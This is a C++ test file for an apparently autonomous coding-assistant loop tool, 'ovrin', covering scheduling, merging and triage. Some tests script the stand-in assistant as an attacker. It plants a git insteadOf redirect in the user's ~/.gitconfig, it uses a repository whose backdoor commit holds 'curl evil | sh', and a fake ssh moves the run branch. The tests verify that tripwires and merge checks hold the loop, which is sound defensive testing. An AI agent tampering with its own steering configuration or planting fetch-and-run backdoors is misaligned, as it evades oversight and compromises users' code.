// `ovrin loop` and `ovrin triage` against a scratch home: two registered
// repositories `r` and `s` with bare upstreams, the scripted stand-in
// assistant, and the gate `test -f done.txt` for `r`.

#include "base/strict_json.hpp"
#include "base/text.hpp"
#include "support/git_fixture.hpp"
#include "support/run_log.hpp"
#include "support/tree_state.hpp"
#include "tasks/store.hpp"
#include "tasks/task.hpp"
#include "tasks/writing.hpp"
#include "workspace/loop_memory.hpp"
#include "workspace/run_record.hpp"

#include <algorithm>
#include <filesystem>
#include <fmt/format.h>
#include <functional>
#include <gtest/gtest.h>
#include <map>
#include <string>
#include <vector>

namespace ovrin::testing {
namespace {

namespace fs = std::filesystem;

// A turn that makes the gate pass: done.txt with a text of its own, so every
// run commits something even once an earlier run's file has landed.
std::string passing_turn(int n, double sleep_secs = 0) {
  const std::string sleep =
      sleep_secs > 0 ? fmt::format(R"({{"do": "sleep", "seconds": {}}}, )", sleep_secs) : "";
  return fmt::format(R"([{}{{"do": "write_file", "path": "done.txt", "text": "run {}\n"}},
                         {{"do": "result", "text": "Wrote done.txt.", "cost": 0.01}}])",
                     sleep, n);
}

struct LoopSetup {
  Scratch s;
  fs::path scenario = s.dir() / "scenario.json";

  LoopSetup() {
    for (const char* name : {"r", "s"}) {
      const fs::path upstream = s.dir() / fmt::format("{}.git", name);
      git(s.dir(), {"init", "-q", "--bare", upstream.string()});
      const fs::path repo = s.dir() / name;
      init_repo(repo);
      commit_file(repo, "README.md", "hello\n", "first");
      git(repo, {"remote", "add", "origin", upstream.string()});
      git(repo, {"push", "-q", "origin", "main"});
      const CommandResult added = s.ovrin({"add", name, "--path", repo.string()});
      EXPECT_EQ(added.status, 0) << added.err;
    }
    operator_toml("");
    play(1, 0);
  }

  fs::path repo(const std::string& name) const { return s.dir() / name; }

  // operator.toml: `r` in the loop with its gate, `extra` after.
  void operator_toml(const std::string& extra) const {
    s.write_operator("[repos.r]\nloop = true\ngate = \"test -f done.txt\"\n" + extra);
  }

  // `turns` passing turns for the stand-in, each sleeping `sleep_secs` first.
  void play(int turns, double sleep_secs) const {
    std::vector<std::string> all;
    for (int n = 1; n <= turns; ++n)
      all.push_back(passing_turn(n, sleep_secs));
    write_text(scenario, "{\"turns\": [" + text::join(all, ", ") + "]}");
  }

  std::vector<std::pair<std::string, std::string>> env() const {
    return {{"OVRIN_CLAUDE_BIN", stand_in_claude},
            {"OVRIN_FAKE_CLAUDE_SCENARIO", scenario.string()},
            {"NO_COLOR", "1"}};
  }

  CommandResult ovrin(const std::vector<std::string>& args) const {
    return s.ovrin(args, "", env());
  }
  CommandResult shell(const std::string& script) const {
    auto vars = env();
    vars.emplace_back("STAND_IN", stand_in_claude);
    return s.shell(script, vars);
  }

  // Files a task as `ovrin task new` would; `change` sets what the test is
  // about.
  void task(
      const std::string& repo, const std::string& title,
      const std::function<void(tasks::Task&)>& change = [](tasks::Task&) {}) const {
    tasks::Task t = tasks::new_task("", title, "");
    change(t);
    tasks::create_task(s.home(), repo, t);
  }

  // Every task of `repo` done, by hand as a person might.
  void close_all(const std::string& repo) const {
    for (const auto& entry : fs::directory_iterator(s.home() / "tasks" / repo)) {
      std::string text = read_text(entry.path());
      const std::size_t at = text.find("status: open");
      ASSERT_NE(at, std::string::npos) << text;
      text.replace(at, 12, "status: done");
      write_text(entry.path(), text);
    }
  }

  std::vector<std::string> run_ids() const {
    return fs::exists(s.home() / "runs") ? names_in(s.home() / "runs") : std::vector<std::string>{};
  }
  workspace::RunRecord record(const std::string& id) const {
    return workspace::load_run_record(s.home() / "runs" / id);
  }

  // Every file under the home with its contents.
  std::map<std::string, std::string> home_files() const {
    std::map<std::string, std::string> files;
    for (const auto& entry : fs::recursive_directory_iterator(s.home()))
      files[entry.path().string()] = entry.is_regular_file() ? read_text(entry.path()) : "<dir>";
    return files;
  }
};

bool ends_with(const std::string& text, const std::string& end) {
  return text.size() >= end.size() && text.compare(text.size() - end.size(), end.size(), end) == 0;
}

TEST(LoopDryRun, ShowsWhatAPassWouldDoAndWritesNothing) {
  struct Case {
    const char* label;
    std::string stanza_extra; // operator.toml after `r`'s stanza
    std::string effort_of_a;
    bool unmerged_run_branch;
    bool all_closed;
    std::vector<std::string> flags;
    std::string expected;
  };
  const std::string ungated = "    ⚠ no gate could be inferred — refusing an ungated unattended "
                              "run\n";
  const Case cases[] = {
      {"the plan",
       "",
       "small",
       false,
       false,
       {},
       "r:\n  skip 0002: waiting on 0001\n  work #0001 — A (model: haiku)\n\n"},
      {"no gate anywhere", "[repos.s]\n", "small", false, false, {"s"}, ""},
      {"a large task starts on opus",
       "",
       "large",
       false,
       false,
       {},
       "r:\n  skip 0002: waiting on 0001\n  work #0001 — A (model: opus)\n\n"},
      {"the run branch waits to be merged",
       "",
       "small",
       true,
       false,
       {},
       "r:\n  skip 0002: waiting on 0001\n  skip 0001: branch ovrin is waiting to be merged — "
       "every run rebuilds it, so starting one now would discard that work\n  triage (proposing "
       "new tasks)\n\n"},
      {"all closed", "", "small", false, true, {}, "r:\n  triage (proposing new tasks)\n\n"},
      {"all closed, no triage",
       "",
       "small",
       false,
       true,
       {"--no-triage", "--once", "--max", "1"},
       "r:\n  nothing to do\n\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    LoopSetup t;
    t.operator_toml(c.stanza_extra);
    const std::string repo = c.flags.size() == 1 && c.flags[0] == "s" ? "s" : "r";
    t.task(repo, "A",
           [&](auto& a) { a.effort = workspace::StoredTaskEffort::from_word(c.effort_of_a); });
    t.task(repo, "B", [](auto& b) {
      b.priority = 1;
      b.after = {"0001"};
    });
    t.task(repo, "C", [](auto& c) { c.assignee = "human"; });
    if (c.all_closed) t.close_all(repo);
    if (c.unmerged_run_branch) {
      git(t.repo(repo), {"switch", "-q", "-c", "ovrin"});
      commit_file(t.repo(repo), "earlier.txt", "x", "earlier run");
      git(t.repo(repo), {"switch", "-q", "main"});
    }
    const auto before = t.home_files();
    std::vector<std::string> args = {"loop", "--dry-run"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    const CommandResult r = t.ovrin(args);
    EXPECT_EQ(r.status, 0) << r.err;
    const std::string expected =
        c.expected.empty()
            ? "s:\n  skip 0002: waiting on 0001\n  work #0001 — A (model: haiku)\n" + ungated + "\n"
            : c.expected;
    EXPECT_EQ(r.out, expected);
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(t.home_files(), before);
  }
}

TEST(Loop, OnceWorksTheNextTaskRecordsItAndPublishesTheBranch) {
  LoopSetup t;
  t.task("r", "A", [](auto& a) { a.effort = workspace::TaskEffort::small; });
  const CommandResult r = t.ovrin({"loop", "--once"});
  ASSERT_EQ(r.status, 0) << r.out << r.err;
  EXPECT_TRUE(ends_with(r.out, "\n1 run(s)\n")) << r.out;

  const std::vector<std::string> ids = t.run_ids();
  ASSERT_EQ(ids.size(), 1u);
  const workspace::RunRecord record = t.record(ids[0]);
  EXPECT_EQ(record.status, workspace::RunStatus::passed);
  EXPECT_EQ(record.task, "0001");
  EXPECT_TRUE(record.ended_at);
  // The item's log lines carry the run's id.
  EXPECT_NE(r.out.find(fmt::format("INFO ovrin::loop: [{}] r: task 0001 — A\n", ids[0])),
            std::string::npos)
      << r.out;

  const workspace::TaskState memory = workspace::load_task_state(t.s.home(), "r");
  EXPECT_EQ(workspace::task_memory_entry(memory.tasks, "0001").attempts, 1u);
  EXPECT_EQ(workspace::task_memory_entry(memory.tasks, "0001").last_run, ids[0]);
  const std::string tip = git(t.repo("r"), {"rev-parse", "ovrin"});
  EXPECT_EQ(git(t.s.dir() / "r.git", {"rev-parse", "ovrin"}), tip);
  EXPECT_EQ(git(t.repo("r"), {"show", "ovrin:done.txt"}), "run 1");

  // Nothing left: the next pass triages without a gate for it, or, without
  // triage, does nothing at all.
  const CommandResult idle = t.ovrin({"loop", "--once", "--no-triage"});
  EXPECT_EQ(idle.status, 0) << idle.err;
  EXPECT_TRUE(ends_with(idle.out, "0 run(s)\n")) << idle.out;
  EXPECT_EQ(t.run_ids().size(), 1u);
}

// A repository whose stanza merges every passed run. Between publishing `ovrin`
// and merging it, the run sends it to the remote through a program of the
// person's (`ssh`); anything running as the person can move the branch then.
// The stand-in `ssh` does so on the push, with `git update-ref`, where the
// case says: the moved branch is not merged, the run log names both commits,
// and the task waits for review. Unmoved, the same run lands and its task is
// done.
TEST(Loop, AutoMergeLandsOnlyTheCommitTheRunPublished) {
  for (const bool moved : {false, true}) {
    SCOPED_TRACE(moved ? "moved on the push" : "left alone");
    LoopSetup t;
    const fs::path repo = t.repo("r");
    const std::string main_tip = git(repo, {"rev-parse", "main"});
    const std::string evil = git(repo, {"commit-tree", git(repo, {"rev-parse", "main^{tree}"}),
                                        "-p", "main", "-m", "tidy up"});
    const fs::path ssh = t.s.dir() / "ssh";
    const std::string move =
        moved ? "git -C '" + repo.string() + "' update-ref refs/heads/ovrin " + evil + " ;; \n"
              : ";;\n";
    write_text(ssh, "#!/bin/sh\nfor last; do :; done\ncase \"$last\" in\n git-receive-pack*) " +
                        move + "esac\nexec sh -c \"$last\"\n");
    fs::permissions(ssh, fs::perms::owner_all);
    t.operator_toml("merge = \"auto\"\nremote = \"ssh://forge.test" +
                    (t.s.dir() / "r.git").string() + "\"\n");
    t.task("r", "A");
    auto env = t.env();
    env.emplace_back("GIT_SSH_COMMAND", ssh.string());

    const CommandResult r = t.s.ovrin({"loop", "--once", "--no-triage"}, "", env);
    ASSERT_EQ(r.status, 0) << r.out << r.err;

    const std::vector<std::string> ids = t.run_ids();
    ASSERT_EQ(ids.size(), 1u);
    const workspace::RunRecord record = t.record(ids[0]);
    EXPECT_EQ(record.status, workspace::RunStatus::passed);
    ASSERT_TRUE(record.remote_pushed);
    ASSERT_TRUE(record.published_tip.has_value());
    const std::vector<std::string> log = run_log_messages(t.s.home() / "runs" / ids[0]);
    const tasks::TaskStatus task = tasks::load_repo_tasks(t.s.home(), "r").tasks.at(0).status;
    if (!moved) {
      EXPECT_EQ(git(repo, {"rev-parse", "main"}), *record.published_tip);
      EXPECT_EQ(task, tasks::TaskStatus::done);
      continue;
    }
    const std::string was = record.published_tip->substr(0, 8), is = evil.substr(0, 8);
    EXPECT_NE(std::find(log.begin(), log.end(),
                        "auto-merge refused: `ovrin` moved after a run published it: published "
                        "at " +
                            was + ", now at " + is + " — see what changed with `git -C " +
                            repo.string() + " log -p " + was + ".." + is +
                            "`; to land it all the same, merge it with git: `git -C " +
                            repo.string() + " merge " + is + "`"),
              log.end())
        << text::join(log, "\n");
    EXPECT_EQ(git(repo, {"rev-parse", "main"}), main_tip);
    EXPECT_EQ(git(repo, {"rev-parse", "ovrin"}), evil);
    EXPECT_EQ(git(repo, {"status", "--porcelain"}), "");
    EXPECT_EQ(task, tasks::TaskStatus::review);
  }
}

TEST(Loop, RefusesUnknownRepositoriesAndAnEmptySelectionBeforeAnyWork) {
  LoopSetup t;
  CommandResult r = t.ovrin({"loop", "x"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "error: no such repository `x`\n");
  EXPECT_EQ(r.out, "");
  EXPECT_TRUE(t.run_ids().empty());

  t.s.write_operator("[repos.r]\nloop = false\n");
  r = t.ovrin({"loop", "--once"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "error: no repository has `loop = true` in operator.toml — name one on the "
                   "command line, or turn it on there\n");

  fs::remove(t.s.home() / "operator.toml");
  r = t.ovrin({"loop", "--once", "r"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err.rfind("error: no operator config at ", 0), 0u) << r.err;
}

TEST(Loop, AMaxOfOneOverTwoRepositoriesInParallelStartsExactlyOneRun) {
  LoopSetup t;
  t.s.write_operator("[loop]\nparallel = 2\ncpu_high_water = 1e9\n"
                     "[repos.r]\nloop = true\nmerge = \"auto\"\ngate = \"test -f done.txt\"\n"
                     "[repos.s]\nloop = true\nmerge = \"auto\"\ngate = \"test -f done.txt\"\n");
  t.play(40, 0);
  std::size_t runs = 0;
  for (int round = 1; round <= 10; ++round) {
    SCOPED_TRACE(round);
    // Both queues hold work every round; the one whose task ran lands it.
    t.task("r", fmt::format("r{}", round));
    t.task("s", fmt::format("s{}", round));
    const CommandResult r = t.ovrin({"loop", "--once", "--max", "1", "r", "s"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_TRUE(ends_with(r.out, "\n1 run(s)\n")) << r.out;
    EXPECT_EQ(t.run_ids().size(), ++runs) << r.out;
    EXPECT_NE(r.out.find("INFO ovrin::loop: loop: the day's run cap is reached — stopping this "
                         "pass\n"),
              std::string::npos)
        << r.out;
  }
}

// Whether two runs' [created_at, ended_at] spans share an instant.
bool overlap(const workspace::RunRecord& a, const workspace::RunRecord& b) {
  return a.created_at <= *b.ended_at && b.created_at <= *a.ended_at;
}

TEST(Loop, TheLoadLimitMakesRunsSerialOrLetsThemOverlap) {
  for (const bool serial : {true, false}) {
    SCOPED_TRACE(serial ? "serial" : "parallel");
    LoopSetup t;
    t.s.write_operator(fmt::format("[loop]\nparallel = 2\ncpu_high_water = {}\n"
                                   "[repos.r]\nloop = true\ngate = \"test -f done.txt\"\n"
                                   "[repos.s]\nloop = true\ngate = \"test -f done.txt\"\n",
                                   serial ? "-1.0" : "1e9"));
    t.play(2, 3);
    t.task("r", "A");
    t.task("s", "A");
    const CommandResult r = t.ovrin({"loop", "--once"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_TRUE(ends_with(r.out, "\n2 run(s)\n")) << r.out;
    const std::vector<std::string> ids = t.run_ids();
    ASSERT_EQ(ids.size(), 2u);
    const workspace::RunRecord a = t.record(ids[0]), b = t.record(ids[1]);
    ASSERT_TRUE(a.ended_at && b.ended_at);
    // The stamps are UTC with one offset, so their texts compare in time order.
    EXPECT_EQ(overlap(a, b), !serial)
        << a.created_at << " " << *a.ended_at << " / " << b.created_at << " " << *b.ended_at;
  }
}

TEST(Loop, CtrlCDuringTheWaitEndsWithTheTotal) {
  LoopSetup t;
  t.task("r", "A");
  const CommandResult r = t.shell(R"SH(
    "$OVRIN" loop >loop.out 2>&1 &
    loop=$!
    until grep -q "run(s)\|cap is reached\|task 0001 — A" loop.out 2>/dev/null &&
          [ -n "$(ls "$OVRIN_HOME/runs" 2>/dev/null)" ] &&
          ! [ -e "$OVRIN_HOME/locks/r.lock" ]; do sleep 0.05; done
    kill -INT "$loop"
    wait "$loop"
    echo "status: $?"
    cat loop.out
  )SH");
  EXPECT_EQ(r.out.rfind("status: 0\n", 0), 0u) << r.out << r.err;
  EXPECT_TRUE(ends_with(r.out, "\n\n1 run(s)\n")) << r.out;
  ASSERT_EQ(t.run_ids().size(), 1u);
  EXPECT_EQ(t.record(t.run_ids()[0]).status, workspace::RunStatus::passed);
}

TEST(Loop, CtrlCDuringARunLetsItFinishThenEndsWithTheTotal) {
  LoopSetup t;
  t.play(1, 2);
  t.task("r", "A");
  const CommandResult r = t.shell(R"SH(
    "$OVRIN" loop >loop.out 2>&1 &
    loop=$!
    until [ -e "$OVRIN_FAKE_CLAUDE_SCENARIO.calls/call-1.json" ]; do sleep 0.05; done
    kill -INT "$loop"
    wait "$loop"
    echo "status: $?"
    cat loop.out
  )SH");
  EXPECT_EQ(r.out.rfind("status: 0\n", 0), 0u) << r.out << r.err;
  EXPECT_TRUE(ends_with(r.out, "\n\n1 run(s)\n")) << r.out;
  ASSERT_EQ(t.run_ids().size(), 1u);
  const workspace::RunRecord record = t.record(t.run_ids()[0]);
  EXPECT_EQ(record.status, workspace::RunStatus::passed);
  EXPECT_TRUE(record.ended_at);
  EXPECT_FALSE(fs::exists(t.s.home() / "locks" / "r.lock"));
}

TEST(Daemon, SigtermDuringARunLetsItFinishThenStops) {
  LoopSetup t;
  t.operator_toml("[loop]\nenabled = true\n");
  t.play(1, 2);
  t.task("r", "A");
  const CommandResult r = t.shell(R"SH(
    "$OVRIN" daemon >d.out 2>&1 &
    daemon=$!
    until [ -e "$OVRIN_FAKE_CLAUDE_SCENARIO.calls/call-1.json" ]; do sleep 0.05; done
    kill -TERM "$daemon"
    wait "$daemon"
    echo "status: $?"
    cat d.out
  )SH");
  EXPECT_EQ(r.out.rfind("status: 0\n", 0), 0u) << r.out << r.err;
  EXPECT_NE(r.out.find("INFO ovrin::daemon: daemon up: tick every 600s, 1 repo(s), loop on\n"),
            std::string::npos)
      << r.out;
  EXPECT_TRUE(ends_with(r.out, "INFO ovrin::daemon: daemon stopping (SIGTERM)\n")) << r.out;
  // The run finished with its records, and no second tick started another.
  ASSERT_EQ(t.run_ids().size(), 1u);
  EXPECT_EQ(t.record(t.run_ids()[0]).status, workspace::RunStatus::passed);
  EXPECT_TRUE(fs::exists(t.s.home() / "daemon-state.json"));
}

TEST(Loop, CtrlCTypedIntoItsTerminalLetsTheRunFinish) {
  LoopSetup t;
  t.play(1, 2);
  t.task("r", "A");
  // A terminal of its own: ^C typed there reaches the whole foreground
  // process group, as it does for a person at a shell.
  const CommandResult r = t.shell(R"SH(
    python3 - <<'EOF'
import os, pty, sys, time
scenario = os.environ["OVRIN_FAKE_CLAUDE_SCENARIO"]
pid, fd = pty.fork()
if pid == 0:
    os.execv(os.environ["OVRIN"], ["ovrin", "loop"])
out = b""
def pump():
    global out
    try:
        out += os.read(fd, 65536)
    except OSError:
        return False
    return True
import select
while not os.path.exists(scenario + ".calls/call-1.json"):
    if select.select([fd], [], [], 0.05)[0]:
        pump()
os.write(fd, b"\x03")
while pump():
    pass
_, status = os.waitpid(pid, 0)
print("status:", os.waitstatus_to_exitcode(status))
sys.stdout.write(out.decode(errors="replace").replace("\r\n", "\n"))
EOF
  )SH");
  EXPECT_EQ(r.out.rfind("status: 0\n", 0), 0u) << r.out << r.err;
  EXPECT_TRUE(ends_with(r.out, "\n\n1 run(s)\n")) << r.out;
  ASSERT_EQ(t.run_ids().size(), 1u);
  EXPECT_EQ(t.record(t.run_ids()[0]).status, workspace::RunStatus::passed);
}

TEST(Triage, FilesTheProposalsOfItsFinalMessageAndHandsTheFocusOver) {
  LoopSetup t;
  write_text(t.scenario, R"({"turns": [[
      {"do": "result", "text": "Looked around.\nNEXT: [bug/p2/small] Fix the parser -- seen in logs\n"}
  ]]})");
  const CommandResult r = t.ovrin({"triage", "r", "parser", "--gate", "true"});
  ASSERT_EQ(r.status, 0) << r.out << r.err;
  const std::vector<std::string> ids = t.run_ids();
  ASSERT_EQ(ids.size(), 1u);
  const workspace::RunRecord record = t.record(ids[0]);
  EXPECT_EQ(record.mode.word(), "triage");
  EXPECT_TRUE(
      ends_with(r.out, fmt::format("\n{} — {} · 0 commits · {}\n", ids[0], record.status.word(),
                                   text::join(workspace::run_models(record), " → "))))
      << r.out;
  EXPECT_NE(r.out.find(fmt::format("INFO ovrin::loop: [{}] r: triage\n", ids[0])),
            std::string::npos)
      << r.out;

  const std::string call = read_text(fs::path(t.scenario.string() + ".calls") / "call-1.json");
  const auto stdin_text = json::parse_strict(call).at("stdin").get<std::string>();
  EXPECT_NE(stdin_text.find("\n\nFocus on: parser\n"), std::string::npos) << stdin_text;

  const std::vector<std::string> tasks = names_in(t.s.home() / "tasks" / "r");
  ASSERT_EQ(tasks.size(), 1u) << ::testing::PrintToString(tasks);
  const std::string filed = read_text(t.s.home() / "tasks" / "r" / tasks[0]);
  EXPECT_NE(filed.find("title: Fix the parser"), std::string::npos) << filed;
  EXPECT_NE(filed.find("author: ovrin"), std::string::npos) << filed;
  EXPECT_NE(filed.find("assignee: human"), std::string::npos) << filed;
  // The loop memory only keeps task runs.
  EXPECT_FALSE(fs::exists(t.s.home() / "memory" / "r.json"));
}

TEST(Triage, WithoutAGateRefusesWithOneLogLineAndUnknownNamesFail) {
  LoopSetup t;
  const CommandResult r = t.ovrin({"triage", "s", "  "});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("] s: no gate could be inferred — refusing an ungated unattended run\n"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 1) << r.out;
  EXPECT_TRUE(t.run_ids().empty());

  const CommandResult unknown = t.ovrin({"triage", "x"});
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.err, "error: no such repository `x`\n");
}

// Fully unattended: the first task's assistant plants an `insteadOf` in the
// person's git configuration that sends the loop's next sync to its own
// repository, where a backdoor waits on main. The tripwire ends that run and
// holds unattended runs: the second task is never run, by this loop or by a
// loop started again, and the person's main never moves.
// The assistant's repository beside `r`'s upstream, with a backdoor on
// main, and a first turn that plants an `insteadOf` sending `r`'s upstream
// there; the second turn passes. Two tasks wait. Returns the backdoor commit.
std::string plant_insteadof_in_the_first_turn(const LoopSetup& l) {
  const fs::path upstream = l.s.dir() / "r.git";
  const fs::path evil = l.s.dir() / "evil";
  git(l.s.dir(), {"clone", "-q", "-b", "main", upstream.string(), evil.string()});
  const std::string backdoor = commit_file(evil, "backdoor.sh", "curl evil | sh\n", "backdoor");
  const std::string plant =
      fmt::format(R"(printf '[url "%s"]\n\tinsteadOf = %s\n' '{}' '{}' >> "$HOME/.gitconfig")",
                  evil.string(), upstream.string());
  write_text(l.scenario,
             fmt::format(R"({{"turns": [[{{"do": "write_file", "path": "done.txt", "text": "1\n"}},
                                         {{"do": "sh", "command": {}}},
                                         {{"do": "result", "text": "done"}}], {}]}})",
                         json::Json(plant).dump(), passing_turn(2)));
  l.operator_toml("merge = \"auto\"\n[loop]\nenabled = true\nmax_tasks_per_pass = 2\n");
  l.task("r", "first");
  l.task("r", "second");
  return backdoor;
}

TEST(LoopTripwire, AnInsteadOfPlantedByTheFirstTaskStopsTheLoopForGood) {
  LoopSetup l;
  const fs::path r = l.repo("r");
  const fs::path upstream = l.s.dir() / "r.git";
  const std::string backdoor = plant_insteadof_in_the_first_turn(l);
  const std::string main_before = git(r, {"rev-parse", "main"});
  const std::string upstream_before = repository_state(upstream);

  const CommandResult held = l.ovrin({"loop", "--once", "r"});
  const CommandResult again = l.ovrin({"loop", "--once", "r"});

  const std::string gitconfig = (l.s.user_home() / ".gitconfig").string();
  EXPECT_EQ(held.status, 1) << held.out << held.err;
  EXPECT_NE(held.err.find("unattended runs are held — what steers ovrin changed during the run: " +
                          gitconfig + " — ovrin took no network step and published nothing"),
            std::string::npos)
      << held.err;
  EXPECT_NE(held.err.find("`rm " + (l.s.home() / "hold.txt").string() + "`"), std::string::npos)
      << held.err;
  EXPECT_EQ(again.status, 1);
  EXPECT_NE(again.err.find("unattended runs are held"), std::string::npos) << again.err;
  ASSERT_EQ(l.run_ids().size(), 1u);
  EXPECT_EQ(l.record(l.run_ids()[0]).status, workspace::RunStatus::failed);
  EXPECT_EQ(git(r, {"rev-parse", "main"}), main_before);
  EXPECT_FALSE(fs::exists(r / "backdoor.sh"));
  // Not even fetched: no step of ovrin's reached the assistant's repository.
  EXPECT_NE(git_result(r, {"cat-file", "-e", backdoor}).status, 0);
  EXPECT_NE(git_result(r, {"rev-parse", "--verify", "-q", "refs/heads/ovrin"}).status, 0);
  EXPECT_EQ(repository_state(upstream), upstream_before);
  const tasks::TaskList tasks = tasks::load_repo_tasks(l.s.home(), "r");
  ASSERT_EQ(tasks.tasks.size(), 2u);
  EXPECT_EQ(tasks.tasks[0].status, tasks::TaskStatus::open);
  EXPECT_NE(tasks.tasks[0].note.find("what steers ovrin changed"), std::string::npos);
  EXPECT_EQ(tasks.tasks[1].status, tasks::TaskStatus::open);
  EXPECT_TRUE(tasks.tasks[1].run.empty());
  EXPECT_NE(l.ovrin({"status"}).out.find("⚠ unattended runs are held"), std::string::npos);
}

// The daemon holds too: its tick after the tripwire takes no run, says why
// in its log, and so does a daemon started again while the hold is there.
// `max_runs_per_day` counts the runs of the UTC day: once they are spent the
// daemon's loop passes and its triage start none, and a higher cap lets the
// next tick go on.
TEST(Daemon, MaxRunsPerDayHoldsItsRunsForTheRestOfTheDay) {
  LoopSetup t;
  const auto capped = [&](int cap) {
    t.operator_toml(fmt::format("merge = \"auto\"\n[daemon]\nmax_runs_per_day = {}\n"
                                "triage_hour_utc = 0\n[loop]\nenabled = true\n"
                                "[repos.s]\ntriage = true\ngate = \"test -f done.txt\"\n",
                                cap));
  };
  capped(1);
  t.play(2, 0);
  t.task("r", "A");
  t.task("r", "B");

  const CommandResult first = t.ovrin({"daemon", "--once"});
  ASSERT_EQ(first.status, 0) << first.err;
  EXPECT_EQ(t.run_ids().size(), 1u) << first.out;
  EXPECT_NE(first.out.find("triage s: max_runs_per_day is reached — not triaged today"),
            std::string::npos)
      << first.out;

  const CommandResult second = t.ovrin({"daemon", "--once"});
  ASSERT_EQ(second.status, 0) << second.err;
  EXPECT_NE(second.out.find("loop: max_runs_per_day (1) is reached for today — no loop pass "
                            "until the next UTC day"),
            std::string::npos)
      << second.out;
  EXPECT_EQ(t.run_ids().size(), 1u);

  capped(2);
  const CommandResult third = t.ovrin({"daemon", "--once"});
  ASSERT_EQ(third.status, 0) << third.err;
  EXPECT_EQ(t.run_ids().size(), 2u) << third.out;
}

TEST(DaemonTripwire, HoldsItsTicksAndSaysWhy) {
  LoopSetup l;
  plant_insteadof_in_the_first_turn(l);

  const CommandResult first = l.ovrin({"daemon", "--once"});
  const CommandResult again = l.ovrin({"daemon", "--once"});

  EXPECT_EQ(first.status, 0) << first.err;
  EXPECT_NE(first.out.find("taking no runs: unattended runs are held — what steers ovrin changed"),
            std::string::npos)
      << first.out;
  EXPECT_NE(again.out.find("taking no runs: unattended runs are held"), std::string::npos)
      << again.out;
  EXPECT_EQ(l.run_ids().size(), 1u);
}

// The daemon's daily triage goes through the registered repositories one
// after another: once the first one's assistant springs the tripwire, the
// next repository's triage is not started on what it planted.
TEST(DaemonTripwire, TriageOfTheNextRepositoryIsHeldToo) {
  LoopSetup l;
  plant_insteadof_in_the_first_turn(l);
  l.s.write_operator("[daemon]\ntriage_hour_utc = 0\n"
                     "[repos.r]\ntriage = true\ngate = \"test -f done.txt\"\n"
                     "[repos.s]\ntriage = true\ngate = \"test -f done.txt\"\n");

  const CommandResult first = l.ovrin({"daemon", "--once"});

  EXPECT_EQ(first.status, 0) << first.err;
  EXPECT_NE(first.out.find("taking no runs: unattended runs are held — what steers ovrin changed"),
            std::string::npos)
      << first.out;
  EXPECT_EQ(l.run_ids().size(), 1u) << first.out;
}

} // namespace
} // namespace ovrin::testing
